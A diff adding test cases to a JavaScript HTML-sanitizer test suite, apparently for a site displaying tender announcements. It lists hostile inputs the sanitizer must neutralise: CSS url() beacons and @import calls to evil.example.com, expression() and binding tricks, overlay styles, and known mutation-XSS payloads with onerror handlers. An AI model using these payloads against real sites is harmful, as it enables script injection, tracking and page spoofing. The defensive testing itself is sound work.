@@ -23,9 +23,43 @@ describe('sanitizeHtml', () => {
     expect(clean(html)).toBe(out);
   });
 
-  it('keeps the text, tables and inline styles of an announcement', () => {
-    const html = '<h2>某项目招标公告</h2><table border="1"><tbody><tr><td style="color:red">1</td></tr></tbody></table>';
+  it('keeps the text, tables and text styles of an announcement', () => {
+    const html =
+      '<h2>某项目招标公告</h2><table border="1" style="width:100%;border-collapse:collapse"><tbody><tr><td style="color:red;text-align:center;padding:4px 6px;border:1px solid #000">1</td></tr></tbody></table>';
     expect(clean(html)).toBe(html);
+  });
+
+  // A hostile corpus: each shape must come out unable to fetch, run or paint outside its box.
+  it.each([
+    ['a background beacon', '<p style="background-image:url(http://evil.example.com/t.gif);color:red">a</p>', '<p style="color:red">a</p>'],
+    ['a beacon in the background shorthand', '<p style="background:#fff url(//evil.example.com/t.gif)">a</p>', '<p>a</p>'],
+    ['a url() hidden behind an escape', '<p style="background-color:u\\72l(http://evil.example.com/t.gif)">a</p>', '<p>a</p>'],
+    ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:99999;background-color:#fff">假</div>', '<div style="background-color:#fff">假</div>'],
+    ['a transform and negative margins', '<p style="transform:translateY(-500px);margin-top:-900px;margin:-1px">a</p>', '<p>a</p>'],
+    ['expression()', '<p style="width:expression(alert(1));color:expression(alert(2))">a</p>', '<p>a</p>'],
+    ['a binding', '<p style="-moz-binding:url(http://evil.example.com/x.xml#x);behavior:url(x.htc)">a</p>', '<p>a</p>'],
+    ['widths other than shares', '<table style="width:3000px;min-width:50%"></table>', '<table style="min-width:50%"></table>'],
+    ['a comment inside a value', '<p style="color:red/**/;font-size:14px">a</p>', '<p style="font-size:14px">a</p>'],
+    ['a quoted ";" stays inside its declaration', '<p style="font-family:\'a;position:fixed\';color:red">a</p>', '<p style="font-family:\'a;position:fixed\';color:red">a</p>'],
+    ['an @import in a style element', '<style>@import url(http://evil.example.com/a.css);</style><p>a</p>', '<p>a</p>'],
+    ['a style element inside svg', '<svg><style>*{background:url(http://evil.example.com/s)}</style></svg><p>a</p>', '<svg></svg><p>a</p>'],
+  ])('%s', (_name, html, out) => {
+    expect(clean(html)).toBe(out);
+  });
+
+  // Markup that parses differently once re-read: what is left holds no handler and no style element, and reads back the same.
+  it.each([
+    ['a style in math text', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
+    ['an attribute that closes noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
+    ['nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
+    ['svg title breakout', '<svg></p><title><a id="</title><img src=x onerror=alert(1)>"></a></title></svg>'],
+  ])('mXSS: %s', (_name, html) => {
+    const out = clean(html);
+    expect(out).not.toMatch(/onerror|<style|<script/i);
+    expect(clean(out)).toBe(out);
+    const box = document.createElement('div');
+    box.innerHTML = out;
+    expect(box.querySelector('[onerror], style, script')).toBeNull();
   });
 
   it.each([
